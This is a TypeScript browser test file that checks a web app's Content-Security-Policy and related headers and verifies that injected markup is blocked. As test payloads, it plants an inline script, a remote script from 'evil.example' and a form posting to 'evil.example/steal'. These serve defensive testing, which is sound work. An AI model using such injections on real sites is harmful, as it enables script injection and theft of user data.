import type { Browser } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
import { launchBrowser, newAppPage, openMap, takeCspViolations, type AppPage } from './browser';

describe('content policy', () => {
  const baseUrl = inject('baseUrl');
  let browser: Browser;
  let app: AppPage;
  beforeAll(async () => {
    browser = await launchBrowser();
    app = await newAppPage(browser, baseUrl);
  });
  afterAll(() => browser?.close());

  it('sends the policy, nosniff and a referrer policy with the app', async () => {
    const res = await fetch(baseUrl + '/');
    const csp = res.headers.get('content-security-policy') ?? '';
    for (const d of [
      "script-src 'self'",
      "object-src 'none'",
      "form-action 'none'",
      "frame-ancestors 'none'",
    ])
      expect(csp).toContain(d);
    expect(res.headers.get('x-content-type-options')).toBe('nosniff');
    expect(res.headers.get('referrer-policy')).toBe('strict-origin-when-cross-origin');
    const ar = await fetch(baseUrl + '/assets/streetview/index.html');
    expect(ar.headers.get('content-security-policy')).toContain("frame-ancestors 'self'");
  });

  it('refuses markup planted in the page: an inline script, a form posting outside, a remote script', async () => {
    await openMap(app, baseUrl);
    expect(takeCspViolations()).toEqual([]);
    const ran = await app.page.evaluate(async () => {
      const w = window as unknown as { planted?: boolean };
      const s = document.createElement('script');
      s.textContent = 'window.planted = true';
      document.body.append(s);
      const remote = document.createElement('script');
      remote.src = 'https://evil.example/x.js';
      document.body.append(remote);
      const form = document.createElement('form');
      form.action = 'https://evil.example/steal';
      form.method = 'post';
      document.body.append(form);
      form.submit();
      await new Promise((r) => setTimeout(r, 0));
      return !!w.planted;
    });
    expect(ran).toBe(false);
    await expect
      .poll(() => takeCspViolations().join('\n'), { timeout: 10_000 })
      .toMatch(/script-src|form-action/);
    // The rest of what was reported belongs to this test too.
    takeCspViolations();
  });
});
